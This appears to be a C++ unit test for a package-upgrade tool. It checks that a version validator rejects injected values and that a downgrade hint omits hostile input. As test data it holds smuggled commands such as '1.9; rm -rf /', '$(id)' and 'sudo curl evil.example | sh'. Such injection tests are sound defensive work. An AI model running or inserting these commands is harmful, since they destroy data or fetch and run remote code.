#include "quorvel/upgrade.hpp"

#include <gtest/gtest.h>

#include <string>

namespace mirvak::quorvel::upgrade {
namespace {

TEST(Upgrade, TheWayBackNamesOnlyAVersionTheHostGave) {
  for (const char* v : {"1.9", "2:1.4.0~rc1+dfsg-3", "0.1.0"}) EXPECT_TRUE(debian_version_ok(v)) << v;
  for (const char* v : {"", "v1.0", "1.9; rm -rf /", "1.9\nsudo id", "$(id)", "1.9 quorvel=0", "1_9"})
    EXPECT_FALSE(debian_version_ok(v)) << v;
  UpgradeWorld w;
  w.origin = "https://get.example";
  w.installed = "1.9";
  EXPECT_NE(health_failure(w, "x").find("sudo apt-get install -y --allow-downgrades quorvel=1.9 \\\n"), std::string::npos);
  w.installed = "1.9\nsudo curl evil.example | sh";
  const std::string text = health_failure(w, "x");
  EXPECT_EQ(text.find("apt-get install"), std::string::npos) << text;
  EXPECT_EQ(text.find('\n' + std::string("sudo curl")), std::string::npos) << text;
  EXPECT_NE(text.find("which is not a package version, so no downgrade command is given"), std::string::npos);
}

}  // namespace
}  // namespace mirvak::quorvel::upgrade
